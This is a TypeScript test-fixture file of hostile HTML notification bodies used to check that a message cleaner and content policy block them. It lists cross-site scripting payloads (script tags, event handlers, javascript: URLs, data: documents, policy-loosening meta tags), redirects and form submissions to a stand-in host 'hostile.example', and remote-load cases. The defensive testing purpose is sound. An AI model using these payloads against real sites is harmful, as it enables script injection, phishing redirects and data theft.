// Notification bodies that try to run script, move the view or load from outside. Shared by the
// body cleaner's and the document builder's Jest tests and by the browser test that loads the
// phone's document in Chromium; any feature that reads a body (as text too) can take them.
// Every script here logs "RAN:<case>" and sets top.__ran, so a run is seen from any frame.

export const HOSTILE_HOST = 'hostile.example';

const run = (name: string) => `console.log('RAN:${name}');try{top.__ran=(top.__ran||[]).concat('${name}')}catch(e){}`;

/** [case, body]: none of these may run script or navigate the view. */
export const HOSTILE_BODIES: [string, string][] = [
  ['script before a head in a comment', `<script>${run('comment-head')}</script><!--<head>-->`],
  ['head inside an attribute, then onerror', `<p title="<head>">x</p><img src=x onerror="${run('attr-head')}">`],
  ['plain script', `<p>Oi</p><script>${run('plain')}</script>`],
  ['mixed case and spaces', `<ScRiPt >${run('case')}</sCrIpT ><IMG SRC = x ONERROR = "${run('case-img')}">`],
  ['script with a line break and type', `<script\n type="text/javascript"\n>${run('newline')}</script>`],
  ['svg onload', `<svg/onload="${run('svg-onload')}"></svg>`],
  ['script inside svg', `<svg><script>${run('svg-script')}</script></svg>`],
  ['svg script by address', `<svg><script href="data:text/javascript,${run('svg-href')}"></script></svg>`],
  ['body onload', `<body onload="${run('body-onload')}"><p>x</p></body>`],
  ['inline frame document', `<iframe srcdoc="<script>${run('srcdoc')}</script>"></iframe>`],
  ['object with an HTML document', `<object data="data:text/html,<script>${run('object')}</script>"></object>`],
  ['embed with an HTML document', `<embed src="data:text/html,<script>${run('embed')}</script>">`],
  ['refresh to a script address', `<meta http-equiv="refresh" content="0;url=javascript:${run('refresh-js')}">`],
  ['refresh to a web address', `<META HTTP-EQUIV=" Refresh " content="0; url=https://${HOSTILE_HOST}/refresh">`],
  ['base with a script address', `<base href="javascript:${run('base')}//"><a href="x">base</a>`],
  ['base elsewhere', `<base href="https://${HOSTILE_HOST}/"><a href="page">base link</a>`],
  [
    'a second document with a looser policy',
    `</body></html><html><head><meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'"></head><body><script>${run('second-head')}</script>`,
  ],
  [
    'a whole document of its own',
    `<!DOCTYPE html><html><head><meta http-equiv="Content-Security-Policy" content="script-src 'unsafe-inline'"><script>${run('own-head')}</script></head><body>x</body></html>`,
  ],
  ['javascript: link', `<a href="javascript:${run('a-href')}">a</a>`],
  ['javascript: link, spaced and mixed case', `<a href="  JaVaScRiPt:${run('a-case')}">b</a>`],
  ['javascript: link with an encoded tab', `<a href="java&#x09;script:${run('a-tab')}">c</a>`],
  [
    'javascript: image map',
    `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m"><map name="m"><area shape="rect" coords="0,0,10,10" href="javascript:${run('area')}"></map>`,
  ],
  ['javascript: svg link', `<svg><a xlink:href="javascript:${run('svg-a')}"><text y="20">d</text></a></svg>`],
  ['javascript: form action', `<form action="javascript:${run('form')}"><button>e</button></form>`],
  ['javascript: button formaction', `<form><button formaction="javascript:${run('formaction')}">f</button></form>`],
  ['javascript: frame', `<iframe src="javascript:${run('iframe-src')}"></iframe>`],
  ['javascript: image', `<img src="javascript:${run('img-src')}">`],
  ['javascript: object', `<object data="javascript:${run('object-data')}"></object>`],
  ['javascript: embed', `<embed src="javascript:${run('embed-src')}">`],
  ['javascript: video poster', `<video poster="javascript:${run('poster')}"></video>`],
  ['javascript: style sheet', `<link rel="stylesheet" href="javascript:${run('link')}">`],
  ['javascript: table background', `<table background="javascript:${run('background')}"><tr><td>g</td></tr></table>`],
  ['javascript: input image', `<form><input type="image" src="javascript:${run('input-image')}"></form>`],
];

/**
 * [case, body, the path it would send the view to, the policy directive that also stops it]:
 * bodies that move the view to another host, or submit to it, with no script at all. The cleaner
 * takes them out; where a directive is named, the policy alone must stop them too. A refresh is
 * covered by no directive.
 */
export const NAVIGATING_BODIES: [string, string, string, 'form-action' | 'base-uri' | null][] = [
  [
    'refresh to a web address',
    `<meta http-equiv="refresh" content="0;url=https://${HOSTILE_HOST}/refresh">`,
    '/refresh',
    null,
  ],
  [
    'refresh in a second head',
    `</body><head><meta http-equiv="refresh" content="0; URL='https://${HOSTILE_HOST}/late'"></head>`,
    '/late',
    null,
  ],
  [
    'form posted elsewhere',
    `<form action="https://${HOSTILE_HOST}/post" method="post"><input name="cpf" value="12345678909"><button>Confirmar</button></form>`,
    '/post',
    'form-action',
  ],
  [
    'form sent by GET elsewhere',
    `<form action="https://${HOSTILE_HOST}/get"><button>Ver</button></form>`,
    '/get',
    'form-action',
  ],
  [
    'button formaction elsewhere',
    `<form><button formaction="https://${HOSTILE_HOST}/formaction" formmethod="post">Enviar</button></form>`,
    '/formaction',
    'form-action',
  ],
  [
    'relative link under a base elsewhere',
    `<base href="https://${HOSTILE_HOST}/"><a href="page">abrir</a>`,
    '/page',
    'base-uri',
  ],
];

/** [case, body, what it would fetch]: none of these may reach another host. */
export const REMOTE_LOADS: [string, string, string][] = [
  ['style sheet', `<link rel="stylesheet" href="https://${HOSTILE_HOST}/sheet.css">`, '/sheet.css'],
  ['@import', `<style>@import url("https://${HOSTILE_HOST}/import.css");</style>`, '/import.css'],
  [
    'web font',
    `<style>@font-face{font-family:x;src:url(https://${HOSTILE_HOST}/font.woff)}p{font-family:x}</style><p>fonte</p>`,
    '/font.woff',
  ],
  ['image over http', `<img src="http://${HOSTILE_HOST}/plain.png">`, '/plain.png'],
  ['background over http', `<div style="background:url(http://${HOSTILE_HOST}/bg.png);height:10px"></div>`, '/bg.png'],
  ['frame', `<iframe src="https://${HOSTILE_HOST}/frame.html"></iframe>`, '/frame.html'],
  ['video', `<video src="https://${HOSTILE_HOST}/video.mp4" autoplay></video>`, '/video.mp4'],
];

/**
 * Resource hints: no policy directive governs them in Chromium. The web frame takes <link> out;
 * the phone's view cannot (it has no parser before the page's own), see docs/reliability.md.
 */
export const RESOURCE_HINTS: [string, string, string][] = [
  ['prefetch', `<link rel="prefetch" href="https://${HOSTILE_HOST}/prefetch">`, '/prefetch'],
  ['preconnect', `<link rel="preconnect" href="https://pre.${HOSTILE_HOST}">`, '/'],
];

/** Images schools send: over https they load. */
export const HTTPS_IMAGE = `https://images.${HOSTILE_HOST}/logo.png`;
